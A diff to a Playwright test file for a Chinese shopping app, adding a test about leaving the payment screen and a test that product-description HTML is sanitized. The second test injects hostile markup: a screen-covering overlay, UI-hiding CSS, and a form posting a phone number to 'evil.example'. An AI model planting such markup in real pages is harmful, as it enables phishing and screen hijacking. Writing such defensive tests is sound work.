@@ -1,5 +1,5 @@
 import type { Page } from '@playwright/test'
-import { test, expect, topScreen, API, scrollToBottom } from './fixtures'
+import { test, expect, topScreen, API, scrollToBottom, countCalls, setVisibility } from './fixtures'
 
 const toast = (page: Page, text: string) => page.locator('.van-toast').filter({ hasText: text })
 const backButton = (page: Page) => page.locator('.kit-titlebar__back:visible')
@@ -157,6 +157,67 @@ test.describe('buying from the shop', () => {
     await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/shop/detail/detail')
     expect(demo.errors).toEqual([])
   })
+
+  test('leaving the payment screen while the provider answers starts no wait and asks for no status', async ({ page, demo }) => {
+    await page.clock.install()
+    await page.goto('/pages/personal/order/list/list?TabCur=1')
+    const list = topScreen(page)
+    await list.locator('.orders__page[data-tab="1"] .order-card').first().getByRole('button', { name: '立即付款' }).click()
+    const pay = topScreen(page)
+    await expect(pay).toHaveAttribute('data-route', 'pages/shop/payMethod/payMethod')
+    const statusAsked = countCalls(page, 'order/info')
+
+    // The provider's answer waits for the clock, so the user leaves before it comes.
+    await page.clock.pauseAt(Date.now() + 60 * 60 * 1000)
+    const paymentOrder = page.waitForResponse(/\/api\/pay\/product\/wechat$/)
+    await pay.getByRole('button', { name: '微信支付' }).click()
+    await paymentOrder
+    await backButton(page).click()
+    await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/personal/order/list/list')
+    await page.clock.runFor(300)
+    await expect(toast(page, '支付成功')).toBeVisible()
+    await page.clock.runFor(6000)
+
+    // A request made after the wait would have ended: the status call, had it gone, came before it.
+    const listAgain = page.waitForResponse(/\/api\/order\/list\?/)
+    await setVisibility(page, 'hidden')
+    await setVisibility(page, 'visible')
+    await listAgain
+    expect(statusAsked()).toBe(0)
+    await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/personal/order/list/list')
+    expect(demo.errors).toEqual([])
+  })
+})
+
+test('server markup in a product description neither covers nor restyles the screen', async ({ page, demo }) => {
+  await demo.signIn('token-member')
+  await page.route(/\/api\/product\/info\?/, async (route) => {
+    const reply = await (await route.fetch()).json()
+    reply.data.product.content = [
+      '<div style="position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background-color: #e33">盖住</div>',
+      '<p>拉伸<img src="/static/img/logo_02.svg" alt="" style="display: inline-block; margin-top: -3000px; width: 100%; height: 6000px"></p>',
+      '<style>.goods-bar, .kit-titlebar { display: none !important }</style>',
+      '<form action="https://evil.example/"><input name="q" placeholder="手机号"></form><p class="van-overlay">说明</p>',
+    ].join('')
+    await route.fulfill({ json: reply })
+  })
+  await page.goto('/pages/shop/detail/detail?id=101')
+  const detail = topScreen(page)
+  const content = detail.getByRole('region', { name: '图文介绍' })
+  await expect(content).toContainText('盖住拉伸说明')
+  await expect(content.locator('style, form, input, [class="van-overlay"]')).toHaveCount(0)
+
+  // Every control answers a tap where it stands: the share icon above, the bar below, the back control.
+  await detail.getByRole('button', { name: '分享' }).first().click()
+  const sheet = page.getByRole('dialog', { name: '分享该商品到' })
+  await expect(sheet).toBeVisible()
+  await sheet.getByRole('button', { name: '关闭' }).click()
+  await expect(sheet).toBeHidden()
+  // A trial tap: the bar's button must be the one hit where it stands.
+  await detail.getByRole('button', { name: '加入购物车' }).click({ trial: true })
+  await backButton(page).click()
+  await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/tabBar/home/home')
+  expect(demo.errors).toEqual([])
 })
 
 test.describe('the cart', () => {
